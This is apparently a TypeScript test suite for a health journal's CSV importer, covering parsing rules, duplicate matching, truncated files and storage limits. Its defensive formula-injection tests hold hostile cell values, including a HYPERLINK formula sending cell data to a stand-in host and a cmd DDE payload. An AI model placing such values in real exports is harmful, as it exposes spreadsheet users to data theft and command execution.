import fc from 'fast-check';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { ConflictResolution } from '../../models/backup/backup-enums';
import { BloodPressureEntry } from '../../models/blood-pressure-entry';
import { Complaint } from '../../models/complaint';
import { SymptomEntry } from '../../models/symptom-entry';
import { WeightEntry } from '../../models/weight-entry';
import { at, sampleComplaintId, sampleRecords } from '../../../test/record-fixtures';
import { makeDatabaseService } from '../../../test/database';
import { CsvCodec } from '../../utils/csv-codec';
import { buildCsvExport, csvHeader } from './csv-export-rows';
import { CsvImporter, csvImportSummaryLines, type CsvImportSummary } from './csv-importer';
import type { DatabaseService } from '../database-service';

const header9 = csvHeader.join(',');
const header10 = `${header9},Complaint ID`;
const file = (...lines: string[]) => [header9, ...lines].join('\n') + '\n';

describe('CsvImporter', () => {
  let service: DatabaseService;
  let importer: CsvImporter;
  beforeEach(() => {
    service = makeDatabaseService();
    importer = new CsvImporter(service);
  });
  afterEach(() => {
    vi.restoreAllMocks();
    return service.close();
  });

  async function exportedText(): Promise<string> {
    const data = {
      weight: (await service.getWeightEntries()).map((e) => e.toJson()),
      blood_pressure: (await service.getBloodPressureEntries()).map((e) => e.toJson()),
      mood: (await service.getMoodEntries()).map((e) => e.toJson()),
      waist: (await service.getWaistEntries()).map((e) => e.toJson()),
      complaints: (await service.getComplaints()).map((c) => c.toJson()),
      symptoms: (await service.getSymptomEntries()).map((e) => e.toJson()),
    };
    const { header, rows } = buildCsvExport(data);
    return CsvCodec.encode(header, rows) + '\n';
  }

  describe('whole-file failures', () => {
    it.each<[string, string, string]>([
      ['an empty file', '', 'Exception: CSV file is empty'],
      ['only empty lines', '\n\r\n\n', 'Exception: CSV file is empty'],
      [
        'a nine-column header with a trailing comma',
        `${header9},\n`,
        `Exception: Invalid CSV format. Expected header: ${header9}\nFound: ${header9},`,
      ],
      ['another header', 'a, b\n', `Exception: Invalid CSV format. Expected header: ${header9}\nFound: a,b`],
    ])('%s is refused', async (_name, text, message) => {
      await expect(importer.importCsv(text, 'keepExisting')).rejects.toSatisfy((error) => String(error) === message);
    });

    it('accepts the three headers, padded with blanks', async () => {
      for (const header of [' Type , Date,Time,Value1,Value2,Unit,Category,Notes', header9, header10]) {
        expect(await importer.importCsv(`${header}\n`, 'keepExisting')).toEqual({
          imported: 0,
          skipped: 0,
          failed: 0,
          errors: [],
          warnings: [],
        });
      }
    });

    it('refuses bytes that are not UTF-8, and reads a byte-order mark and CR LF like the plain file', async () => {
      await expect(importer.importCsvBytes(new Uint8Array([0x54, 0xff, 0x0a]), 'keepExisting')).rejects.toThrow('not valid UTF-8');
      const plain = file('Weight,2024-05-02,08:00:00,70,,kg,,,');
      const bytes = new TextEncoder().encode('\uFEFF' + plain.replaceAll('\n', '\r\n'));
      expect(await importer.importCsvBytes(bytes, 'keepExisting')).toEqual({
        imported: 1,
        skipped: 0,
        failed: 0,
        errors: [],
        warnings: [],
      });
      expect(await importer.importCsv(plain, 'keepExisting')).toEqual({ imported: 0, skipped: 1, failed: 0, errors: [], warnings: [] });
    });
  });

  describe('row rules', () => {
    it.each<[string, string, unknown]>([
      [
        'a weight with its unit',
        'Weight,2024-05-02,14:37:52,70.5,,lbs,,note,',
        { kind: 'weight', weightKg: 70.5, originalUnit: 'lbs', notes: 'note' },
      ],
      ['a weight without a unit', 'Weight,2024-05-02,14:37,70,,,,,', { kind: 'weight', weightKg: 70, originalUnit: 'kg', notes: null }],
      [
        'pressures rounded half away from zero',
        'Blood Pressure,2024-05-02,08:00:00,120.5,80,mmHg,,,',
        { kind: 'bp', systolic: 121, diastolic: 80, heartRate: null },
      ],
      [
        'negative halves away from zero too',
        'Blood Pressure,2024-05-02,08:00:00,-120.5,-80.5,mmHg,,,',
        { kind: 'bp', systolic: -121, diastolic: -81, heartRate: null },
      ],
      [
        'one pressure and a heart rate keep the heart rate alone',
        'Blood Pressure,2024-05-02,08:00:00,120,,mmHg,,,65',
        { kind: 'bp', systolic: null, diastolic: null, heartRate: 65 },
      ],
      [
        'a heart rate alone with an empty Value1',
        'Blood Pressure,2024-05-02,08:00:00,,,mmHg,,,64',
        { kind: 'bp', systolic: null, diastolic: null, heartRate: 64 },
      ],
      ['a mood with a capital letter is neutral', 'Mood,2024-05-02,08:00:00,Happy,,,,,', { kind: 'mood', mood: 'neutral' }],
      ['a mood by its stored name', 'Mood,2024-05-02,08:00:00,tired,,,,,', { kind: 'mood', mood: 'tired' }],
      ['a waist without a unit', 'Waist,2024-05-02,08:00:00,85.5,,,,,', { kind: 'waist', waistCm: 85.5, originalUnit: 'cm' }],
      ['a time with an offset becomes local', 'Weight,2024-05-02,08:00:00Z,70,,kg,,,', { kind: 'weight', stored: 'local' }],
    ])('imports %s', async (_name, row, expected) => {
      const summary = await importer.importCsv(file(row), 'keepExisting');
      expect(summary).toEqual({ imported: 1, skipped: 0, failed: 0, errors: [], warnings: [] });
      const { kind, stored, ...fields } = expected as Record<string, unknown>;
      const entries =
        kind === 'weight'
          ? await service.getWeightEntries()
          : kind === 'bp'
            ? await service.getBloodPressureEntries()
            : kind === 'mood'
              ? await service.getMoodEntries()
              : await service.getWaistEntries();
      expect(entries).toHaveLength(1);
      expect(entries[0]).toMatchObject(fields);
      if (stored === 'local') {
        const local = new Date(Date.UTC(2024, 4, 2, 8));
        expect(entries[0].timestamp.epochMilliseconds).toBe(local.getTime());
      }
      const [row0] = await (
        await service.database
      ).rawQuery(
        `SELECT timestamp FROM ${kind === 'bp' ? 'blood_pressure_entries' : kind === 'weight' ? 'weight_entries' : kind === 'mood' ? 'mood_entries' : 'waist_entries'}`,
      );
      expect(row0.timestamp).toMatch(/^\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d\.\d{3}$/);
    });

    it.each([
      ['a weight that is not a number', 'Weight,2024-05-02,08:00:00,abc,,kg,,,'],
      ['a weight with trailing letters', 'Weight,2024-05-02,08:00:00,12abc,,kg,,,'],
      ['a weight with an empty Value1', 'Weight,2024-05-02,08:00:00,,,kg,,,'],
      ['a waist that is not a number', 'Waist,2024-05-02,08:00:00,NaN,,cm,,,'],
      ['a pressure alone', 'Blood Pressure,2024-05-02,08:00:00,120,,mmHg,,,'],
      ['an empty mood', 'Mood,2024-05-02,08:00:00,,,,,,'],
      ['an unknown type', 'Steps,2024-05-02,08:00:00,1000,,,,,'],
      ['a row of seven cells', 'Weight,2024-05-02,08:00:00,70,,kg,'],
    ])('skips %s without a word', async (_name, row) => {
      expect(await importer.importCsv(file(row), 'keepExisting')).toEqual({ imported: 0, skipped: 0, failed: 0, errors: [], warnings: [] });
    });

    it.each<[string, string, string]>([
      [
        'a date written otherwise',
        'Weight,02/05/2024,14:37:52,70,,kg,,,',
        'Record 2: FormatException: Invalid date format\n02/05/2024T14:37:52',
      ],
      [
        'a bad date on a row of unknown type',
        'Steps,2024-13-02,08:00:00,1,,,,,',
        'Record 2: FormatException: Invalid date format\n2024-13-02T08:00:00',
      ],
      ['a weight unit we do not know', 'Weight,2024-05-02,08:00:00,70,,stone,,,', 'Record 2: Invalid weight unit: stone'],
      ['a waist unit we do not know', 'Waist,2024-05-02,08:00:00,70,,ft,,,', 'Record 2: Invalid waist unit: ft'],
      [
        'a pressure too large to be a whole reading',
        'Blood Pressure,2024-05-02,08:00:00,9007199254740994,80,mmHg,,,',
        'Record 2: Cannot round 9007199254740994 to a whole number',
      ],
      // A double would hold these as other numbers, or none: a backup file's are refused alike.
      [
        'a weight beyond the doubles',
        'Weight,2024-05-02,08:00:00,1e400,,kg,,,',
        'Record 2: FormatException: Value1 holds a number that cannot be stored exactly',
      ],
      [
        'a weight of more digits than a double holds',
        'Weight,2024-05-02,08:00:00,9007199254740993,,kg,,,',
        'Record 2: FormatException: Value1 holds a number that cannot be stored exactly',
      ],
      [
        'a waist too small for a double',
        'Waist,2024-05-02,08:00:00,1e-400,,cm,,,',
        'Record 2: FormatException: Value1 holds a number that cannot be stored exactly',
      ],
      [
        'a pressure beyond the doubles',
        'Blood Pressure,2024-05-02,08:00:00,1e400,80,mmHg,,,',
        'Record 2: FormatException: Value1 holds a number that cannot be stored exactly',
      ],
      [
        'a heart rate whose rounding a double cannot decide',
        'Blood Pressure,2024-05-02,08:00:00,120,80,mmHg,,,64.49999999999999999',
        'Record 2: FormatException: Heart Rate holds a number that cannot be stored exactly',
      ],
      [
        'a complaint without name',
        'Complaint,2024-05-02,08:00:00,,progressive,open,,,,id-1',
        'Record 2: FormatException: Complaint name is empty',
      ],
      [
        'a complaint row of nine cells',
        'Complaint,2024-05-02,08:00:00,Back,progressive,open,,,',
        'Record 2: FormatException: Complaint row has no Complaint ID',
      ],
      [
        'a symptom of an unknown complaint',
        'Symptom,2024-05-02,08:00:00,3,,,,,,nobody',
        'Record 2: FormatException: Unknown complaint ID nobody',
      ],
      [
        'a symptom of severity 11',
        `Symptom,2024-05-02,08:00:00,11,,,,,,${sampleComplaintId}`,
        'Record 2: FormatException: Severity "11" is not a whole number from 0 to 10',
      ],
    ])('fails %s with its record number', async (_name, row, error) => {
      const summary = await importer.importCsv(file(row), 'keepExisting');
      expect(summary).toEqual({ imported: 0, skipped: 0, failed: 1, errors: [error], warnings: [] });
    });

    it('counts records after dropped empty lines and keeps errors in file order', async () => {
      const text = [
        header10,
        '',
        `Symptom,2024-05-02,08:00:00,x,,,,,,c1`,
        'Complaint,2024-05-01,08:00:00,Back,progressive,open,,,,c1',
        'Weight,bad,08:00:00,70,,kg,,,,',
        `Symptom,2024-05-02,09:00:00,4,,,,,,c1`,
        'Weight,2024-05-01,08:00:00,70,,kg,,,,',
      ].join('\r\n');
      const summary = await importer.importCsv(`\uFEFF${text}`, 'keepExisting');
      expect(summary.imported).toBe(3);
      expect(summary.failed).toBe(2);
      expect(summary.errors).toEqual([
        'Record 4: FormatException: Invalid date format\nbadT08:00:00',
        'Record 2: FormatException: Severity "x" is not a whole number from 0 to 10',
      ]);
    });
  });

  describe('matching by minute', () => {
    it('imports a file exported from the journal, then skips or replaces it all again', async () => {
      await service.insertWeightEntry(sampleRecords.weight());
      await service.insertBloodPressureEntry(new BloodPressureEntry({ timestamp: at('2024-03-05T08:10:00'), heartRate: 60 }));
      await service.insertMoodEntry(sampleRecords.mood());
      await service.insertWaistEntry(sampleRecords.waist());
      await service.insertComplaint(sampleRecords.complaint());
      await service.insertSymptomEntry(sampleRecords.symptom());
      const text = await exportedText();

      const other = makeDatabaseService();
      try {
        const fresh = new CsvImporter(other);
        expect(await fresh.importCsv(text, 'keepExisting')).toEqual({ imported: 6, skipped: 0, failed: 0, errors: [], warnings: [] });
        expect(await fresh.importCsv(text, 'keepExisting')).toEqual({ imported: 0, skipped: 6, failed: 0, errors: [], warnings: [] });
        expect(await fresh.importCsv(text, ConflictResolution.replaceWithImported)).toEqual({
          imported: 6,
          skipped: 0,
          failed: 0,
          errors: [],
          warnings: [],
        });
        expect(await other.getEntryCounts()).toEqual({ weight: 1, bloodPressure: 1, mood: 1, waist: 1 });
        expect(await other.getSymptomEntries()).toHaveLength(1);
      } finally {
        await other.close();
      }
    });

    it('replaces several readings of one minute each by its own twin', async () => {
      const readings = [
        ['2024-05-02T08:00:05', 120],
        ['2024-05-02T08:00:20', 130],
        ['2024-05-02T08:00:40', 140],
      ] as const;
      for (const [time, systolic] of readings) {
        await service.insertBloodPressureEntry(new BloodPressureEntry({ timestamp: at(time), systolic, diastolic: 80 }));
      }
      const rows = readings.map(([time, systolic]) => `Blood Pressure,2024-05-02,${time.slice(11)},${systolic},81,mmHg,,,`);
      expect(await importer.importCsv(file(...rows), 'replaceWithImported')).toEqual({
        imported: 3,
        skipped: 0,
        failed: 0,
        errors: [],
        warnings: [],
      });
      const stored = await service.getBloodPressureEntries();
      expect(stored.map((e) => `${e.timestamp.toIso()} ${e.systolic}/${e.diastolic}`).sort()).toEqual([
        '2024-05-02T08:00:05.000 120/81',
        '2024-05-02T08:00:20.000 130/81',
        '2024-05-02T08:00:40.000 140/81',
      ]);
    });

    it('overwrites the oldest without a twin, each entry once; a further row of that minute is skipped', async () => {
      await service.insertWeightEntry(new WeightEntry({ timestamp: at('2024-05-02T08:00:30'), weightKg: 70, originalUnit: 'kg' }));
      await service.insertWeightEntry(new WeightEntry({ timestamp: at('2024-05-02T08:00:10'), weightKg: 71, originalUnit: 'kg' }));
      const rows = [
        ['08:00:50', 80],
        ['08:00:55', 81],
        ['08:00:59', 82],
      ].map(([time, kg]) => `Weight,2024-05-02,${time},${kg},,kg,,,`);
      const summary = await importer.importCsv(file(...rows), 'replaceWithImported');
      expect(summary).toEqual({ imported: 2, skipped: 1, failed: 0, errors: [], warnings: [] });
      const stored = await service.getWeightEntries();
      expect(stored.map((e) => `${e.timestamp.toIso().slice(11, 19)} ${e.weightKg}`).sort()).toEqual(['08:00:50 80', '08:00:55 81']);
    });

    it('inserts every row of one minute when the journal has none there', async () => {
      const rows = ['08:00:01', '08:00:02', '08:00:03'].map((t) => `Mood,2024-05-02,${t},calm,,,,,`);
      expect(await importer.importCsv(file(...rows), 'keepExisting')).toEqual({
        imported: 3,
        skipped: 0,
        failed: 0,
        errors: [],
        warnings: [],
      });
      expect(await importer.importCsv(file(...rows), 'keepExisting')).toEqual({
        imported: 0,
        skipped: 3,
        failed: 0,
        errors: [],
        warnings: [],
      });
    });

    it('a symptom row whose complaint is only in the same file imports; complaints are replaced by id', async () => {
      const text =
        [header10, 'Complaint,2024-05-01,08:00:00,Back,progressive,open,,,,c1', 'Symptom,2024-05-02,08:00:00,3,,,,,,c1'].join('\n') + '\n';
      expect(await importer.importCsv(text, 'keepExisting')).toEqual({ imported: 2, skipped: 0, failed: 0, errors: [], warnings: [] });
      const renamed = text.replace('Back,', 'Neck,');
      expect(await importer.importCsv(renamed, 'replaceWithImported')).toEqual({
        imported: 2,
        skipped: 0,
        failed: 0,
        errors: [],
        warnings: [],
      });
      expect((await service.getComplaints()).map((c) => c.name)).toEqual(['Neck']);
    });
  });

  describe('a file cut off', () => {
    const last = 'Blood Pressure,2024-05-02,08:10:00,120,80,mmHg,,"Walk, then ""rest""",72';
    const whole = [header9, 'Weight,2024-05-02,08:00:00,70.5,,kg,,,', last].join('\n');
    const upTo = (end: string) => whole.slice(0, whole.lastIndexOf(end) + end.length);
    const cutInQuotes = ['Record 3: the file ends inside a quoted cell, so this row is incomplete'];
    const cut = ['Record 3: the file ends inside this row, so it may be cut off'];
    const note = 'Walk, then "rest"';

    it.each<[string, string, number, string[], { heartRate: number | null; notes: string | null } | null]>([
      ['whole, with its line end', whole + '\n', 2, [], { heartRate: 72, notes: note }],
      // "72" may be the start of "720": nothing shows that the row is whole.
      ['whole, without a line end', whole, 1, cut, null],
      ['after the carriage return of a CR LF end', whole + '\r', 1, cut, null],
      ['inside the heart rate', upTo(',7'), 1, cut, null],
      ['before the heart rate', upTo('"",'), 1, cut, null],
      ['after the closing quotation mark', upTo('rest"""'), 1, cut, null],
      ['between a doubled quotation mark', upTo('then "'), 1, cut, null],
      ['after a doubled quotation mark', upTo('then ""'), 1, cutInQuotes, null],
      ['inside the quoted note', upTo('"Walk, th'), 1, cutInQuotes, null],
      ['just after the opening quotation mark', upTo(',,"'), 1, cutInQuotes, null],
      ['inside the type', upTo('Blood Pr'), 1, cut, null],
    ])('cut %s', async (_name, text, imported, errors, bp) => {
      const summary = await importer.importCsv(text, 'keepExisting');
      expect(summary).toEqual({ imported, skipped: 0, failed: errors.length, errors, warnings: [] });
      const stored = (await service.getBloodPressureEntries()).map((e) => ({ heartRate: e.heartRate, notes: e.notes }));
      expect(stored).toEqual(bp === null ? [] : [bp]);
      expect(await service.getWeightEntries()).toHaveLength(1);
    });

    const header8 = 'Type,Date,Time,Value1,Value2,Unit,Category,Notes';
    const cutAt2 = ['Record 2: the file ends inside this row, so it may be cut off'];
    it.each<[string, string, number, string[]]>([
      ['a weight, whose heart rate cell stays empty', `${header9}\nWeight,2024-05-02,08:00:00,70.5,,kg,,,`, 1, []],
      ['a weight cut before its heart rate cell', `${header9}\nWeight,2024-05-02,08:00:00,70.5,,kg,,`, 0, cutAt2],
      ['a pressure reading without a heart rate', `${header9}\nBlood Pressure,2024-05-02,08:00:00,120,80,mmHg,,,`, 0, cutAt2],
      ['a row of more cells than the header', `${header9}\nWeight,2024-05-02,08:00:00,70.5,,kg,,,,x`, 1, []],
      ['a CR LF file cut after its last carriage return', `${header10}\r\nWeight,2024-05-02,08:00:00,70.5,,kg,,,,\r`, 1, []],
      [
        'a pressure reading cut after its carriage return',
        `${header9}\r\nBlood Pressure,2024-05-02,08:00:00,120,80,mmHg,,,72\r`,
        0,
        cutAt2,
      ],
      ['a note ending the eight columns', `${header8}\nWeight,2024-05-02,08:00:00,70.5,,kg,,ok`, 0, cutAt2],
      ['a quoted note ending the eight columns', `${header8}\nWeight,2024-05-02,08:00:00,70.5,,kg,,"ok"`, 1, []],
      [
        'a symptom ending in a full complaint id',
        `${header10}\nSymptom,2024-05-02,08:00:00,3,,,,,,${sampleComplaintId}`,
        0,
        [`Record 2: FormatException: Unknown complaint ID ${sampleComplaintId}`],
      ],
      ['a symptom ending in an id of another form', `${header10}\nSymptom,2024-05-02,08:00:00,3,,,,,,c1`, 0, cutAt2],
      ['a symptom whose id cell is empty', `${header10}\nSymptom,2024-05-02,08:00:00,3,,,,,,`, 0, cutAt2],
    ])('without a final line end, %s', async (_name, text, imported, errors) => {
      expect(await importer.importCsv(text, 'keepExisting')).toEqual({ imported, skipped: 0, failed: errors.length, errors, warnings: [] });
    });

    /** Every record the journal holds, one text each, sorted. */
    async function storedRows(journal: DatabaseService): Promise<string[]> {
      const rows = [
        ...(await journal.getWeightEntries()).map((e) => `weight ${e.timestamp.toIso()} ${e.weightKg} ${e.originalUnit} ${e.notes}`),
        ...(await journal.getBloodPressureEntries()).map(
          (e) => `pressure ${e.timestamp.toIso()} ${e.systolic}/${e.diastolic} ${e.heartRate} ${e.notes}`,
        ),
        ...(await journal.getMoodEntries()).map((e) => `mood ${e.timestamp.toIso()} ${e.mood} ${e.notes}`),
        ...(await journal.getWaistEntries()).map((e) => `waist ${e.timestamp.toIso()} ${e.waistCm} ${e.originalUnit} ${e.notes}`),
        ...(await journal.getComplaints()).map((c) => `complaint ${c.id} ${c.name} ${c.type} ${c.status} ${c.createdAt.toIso()}`),
        ...(await journal.getSymptomEntries()).map((e) => `symptom ${e.timestamp.toIso()} ${e.complaintId} ${e.severity} ${e.notes}`),
      ];
      return rows.sort();
    }

    /** The bytes imported into an empty journal: what it then holds, and the summary or the refusal. */
    async function importInto(bytes: Uint8Array): Promise<{ rows: string[]; summary: CsvImportSummary | null; refusal: string | null }> {
      const journal = makeDatabaseService();
      try {
        const outcome = await new CsvImporter(journal).importCsvBytes(bytes, 'keepExisting').catch((error: unknown) => String(error));
        const rows = await storedRows(journal);
        return typeof outcome === 'string' ? { rows, summary: null, refusal: outcome } : { rows, summary: outcome, refusal: null };
      } finally {
        await journal.close();
      }
    }

    it('no cut point of an exported file, byte by byte, stores a row other than the whole file does', async () => {
      const t = (time: string) => at(`2024-05-02T${time}`);
      await service.insertComplaint(
        new Complaint({ id: sampleComplaintId, name: 'Back', type: 'progressive', status: 'open', createdAt: t('07:00:00') }),
      );
      await service.insertWeightEntry(new WeightEntry({ timestamp: t('08:00:00'), weightKg: 70.5, originalUnit: 'kg' }));
      await service.insertBloodPressureEntry(
        new BloodPressureEntry({ timestamp: t('08:10:00'), systolic: 120, diastolic: 80, heartRate: 65, notes: 'Walk, then "rest"' }),
      );
      await service.insertSymptomEntry(
        new SymptomEntry({ timestamp: t('09:00:00'), complaintId: sampleComplaintId, severity: 4, notes: 'Sore, café' }),
      );
      const bytes = new TextEncoder().encode(await exportedText());
      const wholeRows = await storedRows(service);
      expect(wholeRows).toHaveLength(4);

      // What the complete lines before a cut store: they make a whole file of their own.
      const beforeCut = new Map<number, string[]>();
      let storedFromCutLine = 0;
      for (let end = 1; end <= bytes.length; end++) {
        const lineStart = bytes.lastIndexOf(0x0a, end - 1) + 1;
        if (!beforeCut.has(lineStart)) beforeCut.set(lineStart, (await importInto(bytes.slice(0, lineStart))).rows);
        const complete = beforeCut.get(lineStart) ?? [];
        const { rows, summary, refusal } = await importInto(bytes.slice(0, end));
        const context = `cut after byte ${end}: ${JSON.stringify(new TextDecoder().decode(bytes.slice(lineStart, end)))}`;
        if (refusal !== null) {
          // The header itself cut, or a character cut in two: the whole file is refused.
          expect(rows, context).toEqual([]);
          expect(refusal, context).toMatch(/^(Exception: Invalid CSV format|FormatException: .*UTF-8)/);
          continue;
        }
        for (const row of rows) expect(wholeRows, context).toContain(row);
        expect(rows, context).toEqual(expect.arrayContaining(complete));
        expect(summary?.warnings, context).toEqual([]);
        const fromCutLine = rows.length - complete.length;
        expect(fromCutLine, context).toBeLessThanOrEqual(1);
        if (fromCutLine === 1) storedFromCutLine++;
        else if (lineStart > 0 && lineStart < end) {
          expect(summary?.errors.at(-1), context).toMatch(/^Record \d: the file ends inside (this row|a quoted cell)/);
        }
      }
      // A cut line's row is stored only once its last cell is whole: the complaint and the symptom
      // at their full id, the weight and the pressure reading once their empty Complaint ID cell has begun.
      expect(storedFromCutLine).toBe(4);
    });

    it('a whole spreadsheet file, every cell quoted, with CR LF, a byte-order mark and no final line end, imports without a word', async () => {
      await service.insertComplaint(
        new Complaint({ id: 'c1', name: 'Back', type: 'episodic', status: 'open', createdAt: at('2024-05-01T07:00:00') }),
      );
      await service.insertSymptomEntry(new SymptomEntry({ timestamp: at('2024-05-01T08:00:00'), complaintId: 'c1', severity: 2 }));
      await service.insertBloodPressureEntry(
        new BloodPressureEntry({ timestamp: at('2024-05-02T08:10:00'), systolic: 120, diastolic: 80, heartRate: 65, notes: 'ok' }),
      );
      const records = CsvCodec.parse(await exportedText());
      expect(records.at(-1)?.[0]).toBe('Blood Pressure');
      const quoted = records.map((record) => record.map((cell) => `"${cell.replaceAll('"', '""')}"`).join(','));
      const { rows, summary } = await importInto(new TextEncoder().encode('\uFEFF' + quoted.join('\r\n')));
      expect(summary).toEqual({ imported: 3, skipped: 0, failed: 0, errors: [], warnings: [] });
      expect(rows).toEqual(await storedRows(service));
    });

    it('a cut-off last record of any kind stores nothing of it; a file of the header alone is whole', async () => {
      const symptomCut = [
        header10,
        'Complaint,2024-05-01,08:00:00,Back,progressive,open,,,,c1',
        'Symptom,2024-05-02,08:00:00,3,,,,"Sore',
      ].join('\n');
      expect(await importer.importCsv(symptomCut, 'keepExisting')).toEqual({
        imported: 1,
        skipped: 0,
        failed: 1,
        errors: cutInQuotes,
        warnings: [],
      });
      expect(await service.getSymptomEntries()).toEqual([]);
      const complaintCut = `${header10}\nComplaint,2024-05-01,08:00:00,Neck,progressive,open,,,,${sampleComplaintId.slice(0, 4)}`;
      expect(await importer.importCsv(complaintCut, 'keepExisting')).toEqual({
        imported: 0,
        skipped: 0,
        failed: 1,
        errors: cutAt2,
        warnings: [],
      });
      expect((await service.getComplaints()).map((c) => c.id)).toEqual(['c1']);
      expect(await importer.importCsv(header9, 'keepExisting')).toEqual({ imported: 0, skipped: 0, failed: 0, errors: [], warnings: [] });
    });
  });

  describe('free text a spreadsheet would run as a formula', () => {
    interface RoundTrip {
      /** The Notes cell of each weight row and the name cell of each complaint row, as written. */
      written: string[];
      /** Each text as read back: the weight's note, the complaint's name, the symptom's note. */
      back: (string | null)[][];
    }

    /** Each text goes out as a weight's note, a complaint's name and a symptom's note, and comes back into an empty journal. */
    async function roundTrip(texts: readonly string[]): Promise<RoundTrip> {
      const minute = (i: number) => at(`2024-05-02T08:${String(i).padStart(2, '0')}:00`);
      const data = {
        weight: texts.map((notes, i) => new WeightEntry({ timestamp: minute(i), weightKg: 70, originalUnit: 'kg', notes }).toJson()),
        complaints: texts.map((name, i) =>
          new Complaint({ id: `c${i}`, name, type: 'episodic', status: 'open', createdAt: minute(i) }).toJson(),
        ),
        symptoms: texts.map((notes, i) => new SymptomEntry({ timestamp: minute(i), complaintId: `c${i}`, severity: 3, notes }).toJson()),
      };
      const { header, rows } = buildCsvExport(data);
      const text = CsvCodec.encode(header, rows) + '\n';
      const records = CsvCodec.parse(text).slice(1);
      const written = [
        ...records.filter((r) => r[0] === 'Weight').map((r) => r[7]),
        ...records.filter((r) => r[0] === 'Complaint').map((r) => r[3]),
      ];
      const other = makeDatabaseService();
      try {
        const summary = await new CsvImporter(other).importCsv(text, 'keepExisting');
        expect(summary.errors).toEqual([]);
        const weights = (await other.getWeightEntries()).sort((a, b) => a.timestamp.compareTo(b.timestamp));
        const names = new Map((await other.getComplaints()).map((c) => [c.id, c.name]));
        const symptoms = new Map((await other.getSymptomEntries()).map((e) => [e.complaintId, e.notes]));
        const back = texts.map((_, i) => [weights[i].notes, names.get(`c${i}`) ?? null, symptoms.get(`c${i}`) ?? null]);
        return { written, back };
      } finally {
        await other.close();
      }
    }

    it.each<[string, string, string | null]>([
      ['a link formula', '=HYPERLINK("http://x.example/?"&A1,"click")', `'=HYPERLINK("http://x.example/?"&A1,"click")`],
      ['a command', "+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
      ['a minus', '-5 kg since May', "'-5 kg since May"],
      ['an at sign', '@SUM(A1:A9)', "'@SUM(A1:A9)"],
      ['a leading tab', '\t=1+1', "'\t=1+1"],
      ['a leading carriage return', '\rx', "'\rx"],
      ['apostrophes before a formula', "''=1+1", "'''=1+1"],
      ['an apostrophe before plain text', "'tis the season", "'tis the season"],
      ['a formula sign inside the text', 'a=b+c', 'a=b+c'],
      ['a formula ending in a blank, kept to the blank', '=1+1\t', "'=1+1\t"],
    ])('%s is written shielded where needed and comes back exactly', async (_name, text, cell) => {
      const { written, back } = await roundTrip([text]);
      expect(written).toEqual([cell, cell]);
      expect(back).toEqual([[text, text, text]]);
    });

    it('shields complaint ids too: every id and every symptom link comes back exactly into an empty journal', async () => {
      // Ids as a restored backup may hold them: the app's own, and any text at all.
      const ids = [sampleComplaintId, '=HYPERLINK("http://x.example/","id")', '+1', '-c', '@a', '\tx', "'=x", "'tis", 'a=b'];
      for (const [i, id] of ids.entries()) {
        const createdAt = at(`2024-05-01T08:${String(i).padStart(2, '0')}:00`);
        await service.insertComplaint(new Complaint({ id, name: `C${i}`, type: 'episodic', status: 'open', createdAt }));
        await service.insertSymptomEntry(new SymptomEntry({ timestamp: at('2024-05-02T09:00:00'), complaintId: id, severity: i % 11 }));
      }
      const text = await exportedText();
      const idCells = CsvCodec.parse(text)
        .slice(1)
        .map((record) => `${record[0]} ${record[9]}`);
      for (const cell of idCells) expect(cell).not.toMatch(/^\w+ [=+\-@\t\r]/);
      expect(idCells).toContain(`Complaint '=HYPERLINK("http://x.example/","id")`);
      expect(idCells).toContain(`Symptom ''=x`);

      const other = makeDatabaseService();
      try {
        const summary = await new CsvImporter(other).importCsv(text, 'keepExisting');
        expect(summary).toEqual({ imported: ids.length * 2, skipped: 0, failed: 0, errors: [], warnings: [] });
        expect((await other.getComplaints()).map((c) => c.id).sort()).toEqual([...ids].sort());
        const links = (await other.getSymptomEntries()).map((e) => `${e.severity} ${e.complaintId}`).sort();
        expect(links).toEqual(ids.map((id, i) => `${i % 11} ${id}`).sort());
      } finally {
        await other.close();
      }
    });

    it('leaves number cells alone and still trims plain notes on import', async () => {
      await service.insertBloodPressureEntry(
        new BloodPressureEntry({ timestamp: at('2024-05-02T08:00:00'), systolic: -120, diastolic: -80, notes: '-1' }),
      );
      expect((await exportedText()).split('\n')[1]).toBe("Blood Pressure,2024-05-02,08:00:00,-120,-80,mmHg,,'-1,");
      expect((await roundTrip(['plain\t'])).back).toEqual([['plain', 'plain', 'plain']]);
    });

    it('takes one apostrophe off a shielded cell of a hand-made file, and only there', async () => {
      const rows = ["'-5,2024-05-02,08:00:00", "'x,2024-05-02,08:01:00", "''@a,2024-05-02,08:02:00"].map((r) => {
        const [notes, date, time] = r.split(',');
        return `Weight,${date},${time},70,,kg,,${notes},`;
      });
      await importer.importCsv(file(...rows), 'keepExisting');
      const notes = (await service.getWeightEntries()).map((e) => e.notes).reverse();
      expect(notes).toEqual(['-5', "'x", "'@a"]);
    });

    it('gives back every text of apostrophes, formula signs and letters, and writes none a spreadsheet would run', async () => {
      const text = fc.string({ unit: fc.constantFrom("'", '=', '+', '-', '@', '\t', '\r', 'a', 'B'), minLength: 1, maxLength: 8 });
      await fc.assert(
        fc.asyncProperty(fc.array(text, { minLength: 1, maxLength: 6 }), async (texts) => {
          // A plain text's trailing blanks are trimmed on import, as for any cell.
          fc.pre(texts.every((t) => !/[\t\r]$/.test(t)));
          const { written, back } = await roundTrip(texts);
          expect(back).toEqual(texts.map((t) => [t, t, t]));
          for (const cell of written) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
        }),
        { numRuns: 80 },
      );
    });
  });

  it('a journal with no room left refuses the file with a plain message and keeps what it had', async () => {
    const debug = vi.spyOn(console, 'debug').mockImplementation(() => {});
    await service.insertWeightEntry(new WeightEntry({ timestamp: at('2024-04-01T10:00:00'), weightKg: 69, originalUnit: 'kg' }));
    const sqlite = await service.database;
    const [{ page_count: pages }] = await sqlite.rawQuery('PRAGMA page_count');
    await sqlite.rawQuery(`PRAGMA max_page_count = ${Number(pages)}`);
    const rows = Array.from(
      { length: 400 },
      (_, i) => `Weight,2024-05-01,10:${String(i % 60).padStart(2, '0')}:00,70,,kg,,${'x'.repeat(200)},`,
    );
    const failure = await importer.importCsv(file(...rows), 'keepExisting').catch((error: unknown) => error);
    expect(String(failure)).toBe('Not enough storage space to import the data');
    expect(debug.mock.calls.map((call) => String(call[0]))).toEqual([
      expect.stringMatching(/^CSV import failed with exception: SqliteError: database or disk is full/),
    ]);
    expect((await service.getWeightEntries()).map((e) => e.weightKg)).toEqual([69]);
  });

